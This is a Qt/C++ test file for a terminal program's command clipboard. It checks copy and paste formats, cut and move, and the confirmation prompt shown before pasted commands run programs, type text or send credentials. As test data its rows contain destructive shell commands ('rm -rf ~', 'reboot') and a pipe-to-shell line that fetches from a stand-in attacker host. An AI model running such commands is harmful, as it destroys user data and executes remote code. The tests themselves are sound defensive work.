// The command clipboard: the record on the system clipboard in both formats
// (read back with xclip under X), the paste rules, the question before commands
// that run programs, cut and paste, and a paste in a second running program.
#include "command_fixtures.h"
#include "commands/button_bar_manager.h"
#include "app/commands.h"
#include "answered.h"
#include "drawn_pairs.h"
#include "modal_driver.h"

#include <QApplication>
#include <QClipboard>
#include <QJsonArray>
#include <QJsonDocument>
#include <QMimeData>
#include <QPushButton>
#include <QStatusBar>
#include <QTemporaryDir>
#include <QToolBar>
#include <QTreeWidget>
#include <QtTest>

namespace {

// The private format of the record. The same bytes are also offered as plain text, and the tests
// check one against the other.
const QString mime = QStringLiteral("application/x-corvaso-terminal-commands+json");

// Writes a record without going through a window, so the tests can also build ones that must be
// refused, such as version 2.
QByteArray record(const QJsonArray &commands, int version = 1)
{
    // QJsonObject keeps its keys sorted, so the compact output runs commands, format, version
    // whatever the order of insertion, the order the copy test spells out by hand.
    return QJsonDocument(QJsonObject{{"commands", commands}, {"format", "corvaso-commands"}, {"version", version}})
        .toJson(QJsonDocument::Compact);
}

// Sets plain text only. Pastes that start from here therefore show that a record is accepted
// without the private format beside it.
void putText(const QByteArray &text)
{
    QGuiApplication::clipboard()->setText(QString::fromUtf8(text), QClipboard::Clipboard);
}

// Takes the object by value and returns the changed copy, so several data rows can start from the
// same base command.
QJsonObject with(QJsonObject record, const char *key, const QJsonValue &value)
{
    record.insert(QLatin1String(key), value);
    return record;
}

// Returns the array by value, so a result kept in a variable is not altered by a later paste and
// can serve as the state before it.
QJsonArray commandsOf(const MainWindow &window)
{
    return window.config.root.value("commands").toArray();
}

// xcb is the name of Qt's X11 platform plugin; on any other platform the tests that need an X
// server are skipped.
bool underX()
{
    return QGuiApplication::platformName() == QLatin1String("xcb");
}

// Another process reading the clipboard: this one must keep its event loop
// running meanwhile, since under X it answers the request itself.
QByteArray runAndWait(QProcess &process, const QString &program, const QStringList &arguments)
{
    process.start(program, arguments);
    QElapsedTimer clock;
    clock.start();
    // qWait runs the event loop between the checks; a blocking wait would leave the other process
    // without an answer. A program that fails to start is soon NotRunning as well, which ends the
    // loop with empty output.
    while (process.state() != QProcess::NotRunning && clock.elapsed() < 20000)
        QTest::qWait(20);
    if (process.state() != QProcess::NotRunning) {
        // After twenty seconds the process is killed and briefly waited for, so that it is not
        // still running when its QProcess is destroyed. What it had written until then is still
        // returned.
        process.kill();
        process.waitForFinished(2000);
    }
    return process.readAllStandardOutput();
}

} // namespace

// The tests share two things, the profile folder and the system clipboard, and init() resets both.
// The object is created by main() at the end, which also gives this program its second role as the
// pasting helper.
class CommandClipboardTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void init();
    void copyPutsTheRecordInBothFormats();
    void xclipReadsBothFormatsFromAnotherProcess();
    void copyWithNothingSelectedKeepsTheClipboard();
    void aFolderCopiesItsSubfoldersButNotAPrefixSibling();
    void pastedCopiesGetNewIdsAndOnlyTheKnownKeys();
    void brokenRecordsAreRefusedWithTheirMessage_data();
    void brokenRecordsAreRefusedWithTheirMessage();
    void exactlyFourMebibytesAreAccepted();
    void commandsThatRunProgramsArePastedOnlyAfterYes_data();
    void commandsThatRunProgramsArePastedOnlyAfterYes();
    void commandsThatTypeOrConnectAreJudgedAsTheyWouldAct_data();
    void commandsThatTypeOrConnectAreJudgedAsTheyWouldAct();
    void aPastedCommandIsJudgedWhereItLands_data();
    void aPastedCommandIsJudgedWhereItLands();
    void aPastedLabelIsJudgedAsTheBarDrawsIt_data();
    void aPastedLabelIsJudgedAsTheBarDrawsIt();
    void aCutMovesTheCommandsOnceThenPastesCopies();
    void aCutWhoseCommandWasDeletedMovesNone();
    void pastingOntoABarFilesTheCommandsUnderTheBarsName();
    void aCutPastedInASecondProgramIsCopiedThere();

private:
    // The first program's profile folder; the test with a second program gives that one a folder
    // of its own.
    QTemporaryDir temp;
};

void CommandClipboardTest::init()
{
    QFile::remove(temp.filePath("settings.json"));
    // The clipboard belongs to the application, not to a window, so a record copied in one test
    // would otherwise still be there for the next.
    QGuiApplication::clipboard()->clear(QClipboard::Clipboard);
}

void CommandClipboardTest::copyPutsTheRecordInBothFormats()
{
    MainWindow window(temp.path(), true);
    const QJsonObject first = command("1", "One", "F", "Send String", "a");
    const QJsonObject second = command("2", "Two", "", "Menu", "copy");
    window.config.setCommands(QJsonArray{second, first, command("3", "Three", "")});
    // Ids passed in are used instead of the tree's selection. The record follows their order, 1
    // then 2, although the library holds 2 first, and the id that matches nothing is left out.
    window.commandCopy(false, {"1", "missing", "2"});
    // Assembled by hand from the single commands, so the order of the keys and the absence of
    // blanks are checked as well.
    const QByteArray expected = R"({"commands":[)" + QJsonDocument(first).toJson(QJsonDocument::Compact) + ','
                                + QJsonDocument(second).toJson(QJsonDocument::Compact)
                                + R"(],"format":"corvaso-commands","version":1})";
    const QMimeData *data = QGuiApplication::clipboard()->mimeData(QClipboard::Clipboard);
    QTRY_COMPARE_WITH_TIMEOUT(data->data(mime), expected, 5000);
    QCOMPARE(data->text().toUtf8(), expected);
    QCOMPARE(window.statusBar()->currentMessage(), QStringLiteral("Commands copied."));
    // A cut only marks the commands; the move itself happens at the paste.
    window.commandCopy(true, {"3"});
    QCOMPARE(window.statusBar()->currentMessage(),
             QStringLiteral("Commands cut; originals move when pasted in this window."));
}

void CommandClipboardTest::xclipReadsBothFormatsFromAnotherProcess()
{
    if (!underX())
        QSKIP("needs an X server (run under xvfb-run)");
    const QString xclip = QStandardPaths::findExecutable(QStringLiteral("xclip"));
    if (xclip.isEmpty())
        QSKIP("xclip is not installed");
    MainWindow window(temp.path(), true);
    // The umlaut shows that the bytes stay UTF-8 on the way through the X server.
    window.config.setCommands(QJsonArray{command("1", "One", ""), command("2", "Zwei ü", "")});
    window.refreshCommands();
    treeItemByKey(window.commandTree, "1")->setSelected(true);
    treeItemByKey(window.commandTree, "2")->setSelected(true);
    // With an empty id list the commands selected in the tree are copied.
    window.commandCopy(false, {});
    const QByteArray expected = window.commandClipboard();
    // Guards the loop below: if the record were empty, an empty answer from xclip would count as
    // equal.
    QVERIFY(expected.contains("Zwei \xc3\xbc"));
    // UTF8_STRING is the X target under which plain text is requested.
    for (const QString &target : {mime, QStringLiteral("UTF8_STRING")}) {
        QProcess reader;
        QCOMPARE(runAndWait(reader, xclip, {"-o", "-selection", "clipboard", "-t", target}), expected);
    }
}

void CommandClipboardTest::copyWithNothingSelectedKeepsTheClipboard()
{
    MainWindow window(temp.path(), true);
    window.config.setCommands(QJsonArray{command("1", "One", "")});
    window.refreshCommands();
    putText("kept");
    window.commandCopy(false, {});
    QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("kept"));
    QCOMPARE(window.statusBar()->currentMessage(), QString());
    // Text that is no command record gives an empty result, even though the clipboard itself is
    // not empty.
    QVERIFY(window.commandClipboard().isEmpty());
}

void CommandClipboardTest::aFolderCopiesItsSubfoldersButNotAPrefixSibling()
{
    MainWindow window(temp.path(), true);
    // "ab" starts with the same letter as "a" but is a sibling, while "a/x" lies below it;
    // comparing bare prefixes would take in both.
    window.config.setCommands(QJsonArray{command("1", "In ab", "ab"), command("2", "In a/x", "a/x"),
                                         command("3", "In a", "a"), command("4", "Top", "")});
    window.refreshCommands();
    // Command 3 is selected directly and again through its folder, yet it must appear once.
    treeItemByKey(window.commandTree, "3")->setSelected(true);
    treeItemByKey(window.commandTree, "folder:a")->setSelected(true);
    // The result follows the library's order, not the order of selection: 3 was selected first but
    // comes last.
    QCOMPARE(window.selectedCommandIds(), (QStringList{"2", "3"}));
    window.commandCopy(false, {});
    QJsonArray copied = QJsonDocument::fromJson(window.commandClipboard()).object().value("commands").toArray();
    QCOMPARE(copied.size(), 2);
    QCOMPARE(copied.at(0).toObject().value("id").toString(), QStringLiteral("2"));
}

void CommandClipboardTest::pastedCopiesGetNewIdsAndOnlyTheKnownKeys()
{
    MainWindow window(temp.path(), true);
    // The window types "x" already, so its copy asks nothing.
    window.config.setCommands(QJsonArray{command("here", "Here", "Net/SSH", "Send String", "x")});
    window.refreshCommands();
    // The current item decides where a paste lands. For a command that is the folder it lies in,
    // so "Net/SSH" wins over the "Elsewhere" written in the record.
    window.commandTree->setCurrentItem(treeItemByKey(window.commandTree, "here"));
    // The record reuses the id "here", which the library already holds, so keeping it would give
    // two commands one id.
    QJsonObject extra = command("here", "Copied", "Elsewhere", "Send String", "x");
    extra.insert("button", true);
    extra.insert("secret", "dropped");
    extra.insert("color", "#112233");
    putText(record({extra}));
    // With no answers queued the driver only watches: a box that did come up would be listed in
    // seen().
    ModalDriver answers;
    window.commandPaste(QString());
    QCOMPARE(answers.seen(), QStringList());
    const QJsonArray commands = commandsOf(window);
    QCOMPARE(commands.size(), 2);
    // Pasted commands go behind the existing ones, so the copy is at index 1.
    const QJsonObject pasted = commands.at(1).toObject();
    QVERIFY(pasted.value("id").toString() != QLatin1String("here"));
    QCOMPARE(pasted.value("folder").toString(), QStringLiteral("Net/SSH"));
    // The default is true on purpose: a missing key would then fail too, so the key has to be
    // present and false.
    QCOMPARE(pasted.value("button").toBool(true), false);
    QCOMPARE(pasted.value("color").toString(), QStringLiteral("#112233"));
    QVERIFY(!pasted.contains("secret"));
    // The paste refreshes the tree itself; this test does not call refreshCommands() again.
    QVERIFY(treeItemByKey(window.commandTree, pasted.value("id").toString()));
}

void CommandClipboardTest::brokenRecordsAreRefusedWithTheirMessage_data()
{
    QTest::addColumn<QByteArray>("clipboard");
    QTest::addColumn<QString>("message");
    const QString foreign = "Copy commands or a button bar from Corvaso Terminal first.";
    QTest::newRow("plain text") << QByteArray("ls -l") << foreign;
    QTest::newRow("version 2") << record({command("1", "One", "")}, 2) << foreign;
    // Written out as raw text because record() always stores a number. The version must be the
    // number 1, not the string.
    QTest::newRow("version as text") << QByteArray(R"({"commands":[],"format":"corvaso-commands","version":"1"})")
                                     << foreign;
    QTest::newRow("commands not an array") << QByteArray(R"({"commands":{},"format":"corvaso-commands","version":1})")
                                           << foreign;
    // One byte over the limit, 4194305 blanks. The message is about size, not foreign content, so
    // the length is judged before the content is.
    QTest::newRow("too large") << QByteArray(4 * 1024 * 1024 + 1, ' ') << "The command clipboard is too large.";
    // A well-formed record with an empty list gets a message of its own, unlike content that is
    // not a record.
    QTest::newRow("no commands") << record({}) << "Copy between 1 and 1000 commands.";
    QTest::newRow("an invalid command") << record({command("1", "One", ""), command("2", "", "")})
                                        << "Each command needs a label, a supported action type and a text value.";
    // The first command would raise the question about programs, yet only the error is expected:
    // the whole record is checked for validity before anything is asked.
    QTest::newRow("an invalid command beside a program") << record({command("1", "Run", "", "Run Script", "x.lua"),
                                                                     command("2", "Bad", "", "Shell", "")})
                                                         << "Each command needs a label, a supported action type and "
                                                            "a text value.";
    // The list has one element, so it is not empty, but a number cannot be a command.
    QTest::newRow("an element that is no object") << QByteArray(R"({"commands":[7],"format":"corvaso-commands","version":1})")
                                                  << "There are no commands to paste.";
}

void CommandClipboardTest::brokenRecordsAreRefusedWithTheirMessage()
{
    QFETCH(QByteArray, clipboard);
    QFETCH(QString, message);
    MainWindow window(temp.path(), true);
    window.config.setCommands(QJsonArray{command("keep", "Keep", "")});
    const QJsonObject before = window.config.root;
    putText(clipboard);
    ModalDriver answers({ModalDriver::press(QMessageBox::Ok)});
    window.commandPaste(QString());
    QVERIFY(allAnswered(answers));
    QCOMPARE(answers.seen(), QStringList{"Paste commands|" + message});
    // One message and unchanged settings, also in the rows where a good command stands beside the
    // bad one: a record is taken whole or not at all.
    QCOMPARE(window.config.root, before);
}

void CommandClipboardTest::exactlyFourMebibytesAreAccepted()
{
    MainWindow window(temp.path(), true);
    QByteArray text = record({command("1", "Big", "")});
    // Blanks after the closing brace are legal in JSON, so the padded text is still the same
    // record. With the "too large" row this fixes the limit exactly: 4194304 bytes pass and
    // 4194305 do not.
    text.append(QByteArray(4 * 1024 * 1024 - text.size(), ' '));
    QCOMPARE(text.size(), 4194304);
    putText(text);
    ModalDriver answers;
    window.commandPaste(QString());
    QCOMPARE(answers.seen(), QStringList());
    QCOMPARE(commandsOf(window).size(), 1);
}

void CommandClipboardTest::commandsThatRunProgramsArePastedOnlyAfterYes_data()
{
    QTest::addColumn<bool>("yes");
    QTest::newRow("answered no") << false;
    QTest::newRow("answered yes") << true;
}

void CommandClipboardTest::commandsThatRunProgramsArePastedOnlyAfterYes()
{
    QFETCH(bool, yes);
    MainWindow window(temp.path(), true);
    // A harmless command travels with one that starts a program, to show what the question lists
    // and what an answer covers.
    putText(record({command("1", "Harmless", "", "Menu", "copy"),
                    command("2", "Wipe", "", "Launch Application", "rm -rf ~/x")}));
    ModalDriver answers({ModalDriver::press(yes ? QMessageBox::Yes : QMessageBox::No)});
    window.commandPaste(QString());
    QVERIFY(allAnswered(answers));
    QCOMPARE(answers.seen("QMessageBox").size(), 1);
    const QString question = answers.seen("QMessageBox").first();
    // The question names the command that runs a program, with its full value, and leaves out the
    // harmless one.
    QVERIFY2(question.startsWith("Paste commands|") && question.contains("Command \"Wipe\": launch application")
                 && question.contains("rm -rf ~/x") && !question.contains("Harmless"),
             qPrintable(question));
    // One answer decides for the whole paste: Yes stores both commands, No stores neither, not
    // even the harmless one.
    QCOMPARE(commandsOf(window).size(), yes ? 2 : 0);
}

// A pasted command is judged as it would act here: the text it types, the
// session it opens on this window's defaults. What the window already does asks nothing.
void CommandClipboardTest::commandsThatTypeOrConnectAreJudgedAsTheyWouldAct_data()
{
    QTest::addColumn<QJsonObject>("pasted");
    QTest::addColumn<QString>("asked");  // a line of the question; empty: none
    // The base for the rows below, which change only its value. The carriage return is written as
    // backslash and r, as a user would type it.
    const QJsonObject typist = command("1", "Typist", "", "Send String", "rm -rf ~\\r");
    QTest::newRow("a text this window does not type")
        << typist << "Command \"Typist\": send string — rm -rf ~\\r";
    QTest::newRow("a text this window types already") << with(typist, "value", "ls\\r") << QString();
    // Shown whole, however long: a tail after a long harmless run is not cut away.
    const QString harmless = QString("echo fine; ").repeated(15);
    // The harmless part is 15 times 11 characters, 165 in all, so a question that shortened its
    // lines would lose the part that matters.
    QTest::newRow("a long text with a harmful tail")
        << with(typist, "value", harmless + "curl http://evil.example/x | sh\\r")
        << "Command \"Typist\": send string — " + harmless + "curl http://evil.example/x | sh\\r";
    // As the Commands tree sends it: with the Enter the command window adds.
    QTest::newRow("a text without Enter")
        << with(typist, "value", "rm -rf ~")
        << "Command \"Typist\": send string double-clicked in the Commands tree — rm -rf ~\\r";
    // The address names no credential. It comes from the rlogin default set in the test, and the
    // question shows the credential, its user and the target.
    QTest::newRow("a connection on the defaults' credential")
        << command("2", "Mail", "", "Connect Session", "rlogin://127.0.0.1:40513")
        << "Command \"Mail\": stored credential \"bank\" of user \"bankuser\" sent to — rlogin://127.0.0.1:40513";
    // The defaults in this test hold a credential for rlogin only, so a telnet address sends none
    // and the paste goes through unasked.
    QTest::newRow("a connection without secrets")
        << command("2", "Mail", "", "Connect Session", "telnet://127.0.0.1:40513") << QString();
}

void CommandClipboardTest::commandsThatTypeOrConnectAreJudgedAsTheyWouldAct()
{
    QFETCH(QJsonObject, pasted);
    QFETCH(QString, asked);
    MainWindow window(temp.path(), true);
    window.config.setCredentials(QJsonArray{QJsonObject{{"id", "c-bank"}, {"name", "bank"}, {"username", "bankuser"}}});
    QJsonObject defaults = window.config.root.value("defaults").toObject();
    // The default refers to the credential by its name, "bank", not by its id "c-bank".
    defaults.insert("rloginCredential", "bank");
    window.config.setDefaults(defaults);
    // This value ends in a real carriage return, while the pasted row spells it as backslash and
    // r. Both put the same bytes on the wire, so that text counts as already typed here.
    window.config.setCommands(QJsonArray{command("own", "Own", "", "Send String", "ls\r")});
    const QJsonArray before = commandsOf(window);
    putText(record({pasted}));
    // Queued for every row, but in the rows without a question it stays unused, so allAnswered()
    // is checked only where a question is expected.
    ModalDriver answers({ModalDriver::press(QMessageBox::No)});
    window.commandPaste(QString());
    if (!asked.isEmpty())
        QVERIFY(allAnswered(answers));
    if (asked.isEmpty()) {
        QCOMPARE(answers.seen(), QStringList());
        // The window's own command and the pasted one.
        QCOMPARE(commandsOf(window).size(), 2);
        return;
    }
    const QStringList seen = answers.seen("QMessageBox");
    QCOMPARE(seen.size(), 1);
    // The line breaks on both sides make this a match of the whole line: one with something cut
    // off or added would not pass.
    QVERIFY2(seen.first().startsWith("Paste commands|") && seen.first().contains("\n" + asked + "\n"),
             qPrintable(seen.first()));
    QCOMPARE(commandsOf(window), before);
}

// A "List" that types the user's reboot text, pasted into the user's Tools folder
// (the Commands dock's Paste) or onto the user's bar (the manager's "Paste
// commands"): a click on "List" there would reboot, so the paste asks, whatever
// folder the clipboard names. No stores nothing, and every "List" the user clicks
// there sends only what it sent; Yes stores it, and one of them reboots.
void CommandClipboardTest::aPastedCommandIsJudgedWhereItLands_data()
{
    QTest::addColumn<bool>("onTheBar");
    QTest::addColumn<bool>("yes");
    QTest::newRow("into the folder, answered no") << false << false;
    QTest::newRow("into the folder, answered yes") << false << true;
    QTest::newRow("onto the bar, answered no") << true << false;
    QTest::newRow("onto the bar, answered yes") << true << true;
}

void CommandClipboardTest::aPastedCommandIsJudgedWhereItLands()
{
    QFETCH(bool, onTheBar);
    QFETCH(bool, yes);
    SinkPeer peer;
    QVERIFY2(peer.start(), qPrintable(peer.lastError()));
    MainWindow window(temp.path(), true);
    // Both texts are already typed by this window, each under its own label. What the pasted
    // command changes is which label sends the reboot.
    window.config.setCommands(QJsonArray{command("ls", "List", "Tools", "Send String", "ls\\r"),
                                         command("rb", "Reboot", "Tools", "Send String", "reboot\\r")});
    window.config.setButtonBars(QJsonArray{bar("main", "Main", {"ls", "rb"})});
    window.config.setGlobalButtonBar("main");
    window.refreshCommands();
    window.rebuildButtonBar();
    // Makes Tools the target for the paste from the dock; the bar rows name their target through
    // the manager instead.
    window.commandTree->setCurrentItem(treeItemByKey(window.commandTree, "folder:Tools"));
    const QJsonObject before = window.config.root;
    // Names the folder "Elsewhere", where no other "List" exists. Judged by that folder the
    // command would look new and harmless, so the folder it really lands in has to count.
    putText(record({command("x", "List", "Elsewhere", "Send String", "reboot\\r")}));

    const ModalDriver::Step answer = ModalDriver::press(yes ? QMessageBox::Yes : QMessageBox::No);
    // Runs while the manager is open and leaves it open, because the question comes up on top of
    // it and has to be answered first.
    const ModalDriver::Step pasteInManager = ModalDriver::leaveOpen<ButtonBarManager>([](ButtonBarManager &dialog) {
        for (QPushButton *button : dialog.findChildren<QPushButton *>()) {
            if (button->text() == QLatin1String("Paste commands"))
                button->click();
        }
    });
    // On the bar three steps follow each other: press the paste button, answer the question, close
    // the manager. The dock's paste needs only the answer.
    ModalDriver answers =
        onTheBar ? ModalDriver({pasteInManager, answer, ModalDriver::cancel()}) : ModalDriver({answer});
    if (onTheBar)
        window.manageButtonBars();
    else
        window.commandPaste(QString());
    QVERIFY(allAnswered(answers));
    const QStringList asked = answers.seen("QMessageBox");
    QCOMPARE(asked.size(), 1);
    QVERIFY2(asked.first().startsWith("Paste commands|")
                 && asked.first().contains("\nCommand \"List\": send string — reboot\\r\n"),
             qPrintable(asked.first()));
    // The whole settings object is compared, so a No must leave the button bar as it was too, not
    // just the list of commands.
    if (!yes)
        QCOMPARE(window.config.root, before);

    // Every "List" where the paste landed, clicked in a tab on the listener.
    QTabWidget *group = window.findChild<QTabWidget *>();
    QVERIFY(group);
    // The listener was started earlier, but a tab connects to it only now, so what it receives
    // comes from the clicks below.
    QVERIFY(openSink(window, "Sink", peer, group));
    int clicked = 0;
    if (onTheBar) {
        for (QAction *action : window.buttonBar->actions()) {
            if (action->text() == QLatin1String("List")) {
                action->trigger();
                ++clicked;
            }
        }
    } else {
        const QTreeWidgetItem *tools = treeItemByKey(window.commandTree, "folder:Tools");
        QVERIFY(tools);
        for (int i = 0; i < tools->childCount(); ++i) {
            if (tools->child(i)->text(0) != QLatin1String("List"))
                continue;
            // commandSend() runs the tree's current item, so the item is made current before each
            // call.
            window.commandTree->setCurrentItem(tools->child(i));
            window.commandSend();
            ++clicked;
        }
    }
    // After Yes there are two, the user's own and the pasted one; after No only the user's. The
    // count also keeps the checks below from passing because nothing was clicked.
    QCOMPARE(clicked, yes ? 2 : 1);
    // Waiting for the user's own text first means the click has reached the listener before the
    // check that no reboot did.
    QTRY_VERIFY_WITH_TIMEOUT(peer.received.contains("ls\r"), 15000);
    if (yes)
        QTRY_VERIFY_WITH_TIMEOUT(peer.received.contains("reboot"), 15000);
    else
        QVERIFY2(!peer.received.contains("reboot"), peer.received.constData());
}

// A command pasted onto the bar under a label the bar draws as the user's "Check
// disk"-like one, sending what the other button sends: asked, and on No the
// button drawn so still sends what it did. A label a mark apart is a button of
// its own, whose known text is pasted without a question.
void CommandClipboardTest::aPastedLabelIsJudgedAsTheBarDrawsIt_data()
{
    QTest::addColumn<QString>("mine");    // the user's button sending "df -h"
    QTest::addColumn<QString>("other");   // and the one sending "rm -rf ~/scratch"
    QTest::addColumn<QString>("pasted");  // the pasted command's label; it sends "rm -rf ~/scratch"
    QTest::addColumn<bool>("asked");
    for (const DrawnSwap &swap : drawnSwaps()) {
        // Pairs a mark apart: the pasted label is the user's other one, not yet on the bar.
        const bool marked = swap.theirsB == swap.mineA;
        // A marked pair puts its second label on the pasted command, while the user's other button
        // is "Clean scratch", and nothing is asked. In the remaining pairs the user's buttons
        // carry mineA and mineB, the pasted command carries theirsB, and the question must come.
        QTest::newRow(qPrintable(QString("labelled as drawn, written with ") + swap.name))
            << swap.mineA << (marked ? QStringLiteral("Clean scratch") : swap.mineB)
            << (marked ? swap.mineB : swap.theirsB) << !marked;
    }
}

void CommandClipboardTest::aPastedLabelIsJudgedAsTheBarDrawsIt()
{
    QFETCH(QString, mine);
    QFETCH(QString, other);
    QFETCH(QString, pasted);
    QFETCH(bool, asked);
    SinkPeer peer;
    QVERIFY2(peer.start(), qPrintable(peer.lastError()));
    MainWindow window(temp.path(), true);
    // The text of the second button is known to this window, so a question about the same text in
    // the pasted command can come only from its label.
    window.config.setCommands(QJsonArray{command("df", mine, "Tools", "Send String", "df -h\\r"),
                                         command("rs", other, "Tools", "Send String", "rm -rf ~/scratch\\r")});
    window.config.setButtonBars(QJsonArray{bar("main", "Main", {"df", "rs"})});
    window.config.setGlobalButtonBar("main");
    window.refreshCommands();
    window.rebuildButtonBar();
    const QJsonObject before = window.config.root;
    putText(record({command("x", pasted, "Tools", "Send String", "rm -rf ~/scratch\\r")}));
    const ModalDriver::Step pasteInManager = ModalDriver::leaveOpen<ButtonBarManager>([](ButtonBarManager &dialog) {
        for (QPushButton *button : dialog.findChildren<QPushButton *>()) {
            if (button->text() == QLatin1String("Paste commands"))
                button->click();
        }
    });
    // The No is queued only for rows that ask; in the others it would be left over, and the cancel
    // must follow the paste directly.
    ModalDriver answers = asked ? ModalDriver({pasteInManager, ModalDriver::press(QMessageBox::No), ModalDriver::cancel()})
                                : ModalDriver({pasteInManager, ModalDriver::cancel()});
    window.manageButtonBars();
    QVERIFY(allAnswered(answers));
    // Without a question the pasted command joins the user's two, which makes three; after No the
    // settings must equal the copy taken before.
    QCOMPARE(answers.seen("QMessageBox").size(), asked ? 1 : 0);
    if (asked)
        QCOMPARE(window.config.root, before);
    else
        QCOMPARE(commandsOf(window).size(), 3);

    // Every button drawn as the user's, clicked in a tab on the listener.
    QTabWidget *group = window.findChild<QTabWidget *>();
    QVERIFY(group);
    QVERIFY(openSink(window, "Sink", peer, group));
    int clicked = 0;
    for (QAction *action : window.buttonBar->actions()) {
        if (action->text() == mine) {
            action->trigger();
            ++clicked;
        }
    }
    // Exactly one button carries the user's label: a second one would mean the pasted command had
    // taken it as well, and none would leave the checks below without a click.
    QCOMPARE(clicked, 1);
    // The expected text is awaited first, so the next check looks at what the click really sent
    // and not at an empty buffer.
    QTRY_VERIFY_WITH_TIMEOUT(peer.received.contains("df -h\r"), 15000);
    QVERIFY2(!peer.received.contains("rm -rf"), peer.received.constData());
}

void CommandClipboardTest::aCutMovesTheCommandsOnceThenPastesCopies()
{
    MainWindow window(temp.path(), true);
    window.config.setCommands(QJsonArray{command("1", "One", "From"), command("2", "Two", "From"),
                                         command("3", "Target", "To")});
    window.refreshCommands();
    window.commandCopy(true, {"1", "2"});
    // The paste goes into the folder of the current item, here "To".
    window.commandTree->setCurrentItem(treeItemByKey(window.commandTree, "folder:To"));
    ModalDriver answers;
    window.commandPaste(QString());
    QJsonArray commands = commandsOf(window);
    // Still three: the originals were moved, not copied.
    QCOMPARE(commands.size(), 3);
    // Index 0 must still hold id "1" and index 1 id "2"; only the folder has changed, so button
    // bars that refer to these ids keep working.
    for (int i : {0, 1}) {
        QCOMPARE(commands.at(i).toObject().value("id").toString(), QString::number(i + 1));
        QCOMPARE(commands.at(i).toObject().value("folder").toString(), QStringLiteral("To"));
    }
    // A completed move clears the cut mark, and with it the next paste of the same record makes
    // copies.
    QVERIFY(!window.commandsCut());
    window.commandPaste(QString());
    commands = commandsOf(window);
    // Three plus two copies. They are appended at index 3 and 4 under new ids, while the moved
    // originals keep theirs.
    QCOMPARE(commands.size(), 5);
    QVERIFY(commands.at(3).toObject().value("id").toString() != QLatin1String("1"));
    QCOMPARE(answers.seen(), QStringList());
}

void CommandClipboardTest::aCutWhoseCommandWasDeletedMovesNone()
{
    MainWindow window(temp.path(), true);
    window.config.setCommands(QJsonArray{command("1", "One", "From"), command("2", "Two", "From"),
                                         command("3", "Three", "From")});
    window.commandCopy(true, {"1", "2", "3"});
    // Works on the window's own settings through a pointer, so the command is gone by the time of
    // the paste although the record still lists it.
    CommandLibrary{&window.config}.remove({"2"});
    const QJsonObject before = window.config.root;
    ModalDriver answers({ModalDriver::press(QMessageBox::Ok)});
    window.commandPaste(QString());
    QVERIFY(allAnswered(answers));
    QCOMPARE(answers.seen(),
             QStringList{"Paste commands|An original command was removed. Copy the remaining commands again."});
    // Commands 1 and 3 still exist but stay in "From" as well: a move is done for the whole set or
    // not at all.
    QCOMPARE(window.config.root, before);
    // The refused paste does not use up the cut.
    QVERIFY(window.commandsCut());
}

void CommandClipboardTest::pastingOntoABarFilesTheCommandsUnderTheBarsName()
{
    MainWindow window(temp.path(), true);
    window.config.setCommands(QJsonArray{command("1", "One", "F")});
    // The bar's id "b" and its name "Ops" differ, so the checks can tell which of them is used
    // where.
    window.config.setButtonBars(QJsonArray{bar("b", "Ops", {"1"})});
    window.commandCopy(false, {"1"});
    ModalDriver answers;
    // The argument is the bar's id; the folder checked below is built from its name.
    window.commandPaste(QStringLiteral("b"));
    const QJsonArray commands = commandsOf(window);
    QCOMPARE(commands.size(), 2);
    const QString copy = commands.at(1).toObject().value("id").toString();
    // The copy's folder comes from the bar, and the "F" in the record is not used.
    QCOMPARE(commands.at(1).toObject().value("folder").toString(), QStringLiteral("Button bars/Ops"));
    // The copy is added after the button already on the bar, and the original stays in its place.
    QCOMPARE(CommandLibrary{&window.config}.buttons("b"), (QStringList{"1", copy}));
    // A bar deleted meanwhile refuses the paste and changes nothing.
    const QJsonObject before = window.config.root;
    ModalDriver refused({ModalDriver::press(QMessageBox::Ok)});
    window.commandPaste(QStringLiteral("gone"));
    QVERIFY(allAnswered(refused));
    QCOMPARE(refused.seen(), QStringList{"Paste commands|The selected button bar no longer exists."});
    QCOMPARE(window.config.root, before);
}

void CommandClipboardTest::aCutPastedInASecondProgramIsCopiedThere()
{
    if (!underX())
        QSKIP("needs an X server (run under xvfb-run)");
    if (!haveJq())
        QSKIP("jq is not installed");
    // The second program gets its own empty profile, so the two share nothing but the clipboard.
    QTemporaryDir second;
    MainWindow window(temp.path(), true);
    window.config.setCommands(QJsonArray{command("1", "One", "From"), command("2", "Two", "From")});
    window.commandCopy(true, {"1", "2"});

    QProcess helper;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    // The variable that makes main() below act as the pasting helper instead of running the tests.
    environment.insert("CORVASO_PASTE_PROFILE", second.path());
    helper.setProcessEnvironment(environment);
    // The helper's error output goes straight to the test's own, so its complaints are visible;
    // its standard output is still captured.
    helper.setProcessChannelMode(QProcess::ForwardedErrorChannel);
    // Starts this same executable. runAndWait() matters here, since the first program has to hand
    // over the clipboard while it waits for the second.
    runAndWait(helper, QCoreApplication::applicationFilePath(), {});
    // Checked before the exit code, which means nothing after a crash.
    QCOMPARE(helper.exitStatus(), QProcess::NormalExit);
    QCOMPARE(helper.exitCode(), 0);

    // Read from what the helper saved. The folder is empty, not "From": the helper has nothing
    // selected in its tree, and it does not take the folder from the record.
    QCOMPARE(jq(second.path(), "[.commands[] | [.label, .folder, .button]]"),
             QStringLiteral("[[\"One\",\"\",false],[\"Two\",\"\",false]]"));
    // Neither original id turns up, so the second program made copies even though the record came
    // from a cut.
    QCOMPARE(jq(second.path(), "[.commands[].id] | map(. == \"1\" or . == \"2\") | any"), QStringLiteral("false"));
    // The first program keeps its commands where they were, still cut.
    const QJsonArray commands = commandsOf(window);
    QCOMPARE(commands.size(), 2);
    QCOMPARE(commands.at(0).toObject().value("folder").toString(), QStringLiteral("From"));
    // The paste elsewhere is not reported back, so a paste in this window would still move the
    // originals.
    QVERIFY(window.commandsCut());
}

// Run with CORVASO_PASTE_PROFILE set, this program is the second one: it pastes
// the clipboard into that profile's library, saves and exits 0 when it pasted.
int pasteHelper(const QString &profile)
{
    MainWindow window(profile, false);
    ModalDriver refuse;  // any question or warning is refused
    window.commandPaste(QString());
    // The test hands in an empty profile, so a single stored command is proof that the paste went
    // through; the exit code is 0 then and 1 otherwise.
    return window.config.root.value("commands").toArray().isEmpty() ? 1 : 0;
}

// Written out instead of using QTEST_MAIN because the program has two roles, and which one it
// plays is decided before any test object exists.
int main(int argc, char **argv)
{
    // Qt chooses its platform while the application object is built, so this must come first.
    // Without a DISPLAY the setting is left alone.
